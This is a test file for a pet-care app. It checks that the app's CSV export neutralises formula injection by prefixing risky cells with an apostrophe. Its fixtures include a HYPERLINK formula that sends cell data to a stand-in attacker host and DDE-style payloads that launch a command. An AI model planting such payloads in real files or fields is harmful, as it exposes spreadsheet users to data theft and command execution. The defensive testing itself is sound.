import { parse } from 'csv-parse/sync';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { ABNORMAL } from '../src/test_support/harness.js';
import { readZip } from '../src/test_support/zip_reader.js';
import { addPetVia, clientOf, signUpAndLogIn, startServerProcess, type ServerProcess } from './process.js';

// What an owner typed must open in a spreadsheet as the text it is: a cell that starts like a
// formula would run (a link that sends the sheet's data away, a command) when the export is opened.

/** Texts as an owner (or someone who got at the account) could type them, each where it fits. */
const TYPED = {
  formula: '=HYPERLINK("https://evil.example/?d="&A1,"查看详情")',
  plus: '+86 13800000000',
  minus: "-2+3+cmd|' /C calc'!A0",
  at: "@SUM(1+1)*cmd|' /C calc'!A0",
  tab: '\t=1+1',
  carriageReturn: '\r=1+1',
  petName: '=1+1',
  variety: '@柴犬',
  typeName: '-1+1',
};

describe('the export written for spreadsheets', () => {
  let server: ServerProcess;
  let cells: string[];
  let json: string[];

  beforeAll(async () => {
    server = await startServerProcess();
    const c = await signUpAndLogIn(clientOf(server), 'cells_owner');
    await c.ok('/pet/customer/editCustomer', { custId: c.custId, nickName: TYPED.plus, avatarUrl: '' });
    const petId = await addPetVia(c);
    await c.ok('/pet/info/editPetInfo', {
      custId: c.custId,
      petId,
      petName: TYPED.petName,
      petVariety: TYPED.variety,
      petBirthday: '1600000000000',
      petComeTime: '1610000000000',
      petGender: '0',
      petSterilize: '1',
      petImg: null,
    });
    for (const text of [TYPED.formula, TYPED.minus, TYPED.at, TYPED.tab, TYPED.carriageReturn]) {
      await c.ok('/pet/abnormal/addAbNormal', { ...ABNORMAL, petId, abnormalDesc: text });
    }
    await c.ok('/pet/tip/addTipType', { tipType: TYPED.typeName });
    const res = await c.raw('/pet/customer/export', { method: 'GET' });
    const entries = await readZip(Buffer.from(await res.arrayBuffer()));
    const files = (prefix: string) => [...entries].filter(([name]) => name.startsWith(prefix));
    cells = files('csv/').flatMap(([, bytes]) => parse(bytes, { bom: true }).flat());
    json = files('json/').map(([, bytes]) => bytes.toString('utf8'));
  });
  afterAll(() => server.kill());

  it.each(Object.entries(TYPED))('%s: the cell starts with an apostrophe, then the text', (_name, text) => {
    expect(cells).toContain(`'${text}`);
    expect(cells).not.toContain(text);
  });

  it('no CSV cell starts with a formula sign', () => {
    expect(cells.filter((cell) => /^[=+\-@\t\r]/.test(cell) && !/^-?[0-9]+(\.[0-9]+)?$/.test(cell))).toEqual(
      [],
    );
  });

  it('the JSON keeps every text as typed', () => {
    const records = json.join('\n');
    for (const text of Object.values(TYPED)) expect(records).toContain(JSON.stringify(text).slice(1, -1));
  });
});
